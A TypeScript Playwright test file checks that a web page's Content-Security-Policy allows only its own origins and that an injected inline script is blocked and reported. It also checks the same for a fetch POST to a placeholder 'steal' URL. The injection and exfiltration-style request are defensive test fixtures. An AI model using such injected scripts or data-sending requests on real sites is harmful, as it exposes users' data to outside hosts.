import { expect, test } from './support/test';
import { openHome, top } from './support/journey';
import { stackEnv } from './support/stack_env';

// Every journey fails on a Content-Security-Policy violation (see support/test.ts); this one shows
// the policy the page carries and that a violation is seen when one happens.

async function pagePolicy(page: import('./support/test').Page): Promise<Map<string, string[]>> {
  const content = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(content).not.toBeNull();
  return new Map(
    (content ?? '').split(';').map((directive) => {
      const [name, ...sources] = directive.trim().split(/\s+/);
      return [name, sources] as [string, string[]];
    }),
  );
}

test('the page carries its policy: its own files, WebAssembly, the stack\'s origins and nothing else', async ({ page }) => {
  await openHome(page, { prefix: 'csp' });
  const policy = await pagePolicy(page);
  const standIn = new URL(stackEnv.standInUrl).origin;
  const auth = new URL(stackEnv.authUrl).origin;

  expect(policy.get('default-src')).toEqual(["'self'"]);
  expect(policy.get('script-src')?.filter((source) => !source.startsWith("'sha256-"))).toEqual(["'self'", "'wasm-unsafe-eval'"]);
  expect(policy.get('worker-src')).toEqual(["'self'", 'blob:']);
  expect(policy.get('connect-src')).toEqual(["'self'", 'blob:', 'data:', standIn, auth]);
  expect(policy.get('object-src')).toEqual(["'none'"]);
  for (const sources of policy.values()) {
    expect(sources).not.toContain("'unsafe-eval'");
    expect(sources).not.toContain('*');
  }
});

test('a script the policy does not allow is blocked and reported', async ({ page, contentSecurity }) => {
  await openHome(page, { prefix: 'csp' });
  const ran = await page.evaluate(async () => {
    const script = document.createElement('script');
    script.textContent = 'window.__injected = true;';
    document.head.append(script);
    const fromElsewhere = await fetch('https://elsewhere.invalid/steal', { method: 'POST', body: 'x' }).then(
      () => 'sent',
      (error: unknown) => String(error),
    );
    return { inline: (window as { __injected?: boolean }).__injected === true, fromElsewhere };
  });
  expect(ran.inline).toBe(false);
  expect(ran.fromElsewhere).toMatch(/TypeError/);
  await expect.poll(() => contentSecurity.violations.map((violation) => violation.directive).sort()).toEqual(['connect-src', 'script-src-elem']);
  // Seen, and so taken out of this journey's count.
  contentSecurity.take();
  await expect(top(page, 'HomeRoute')).toBeVisible();
});
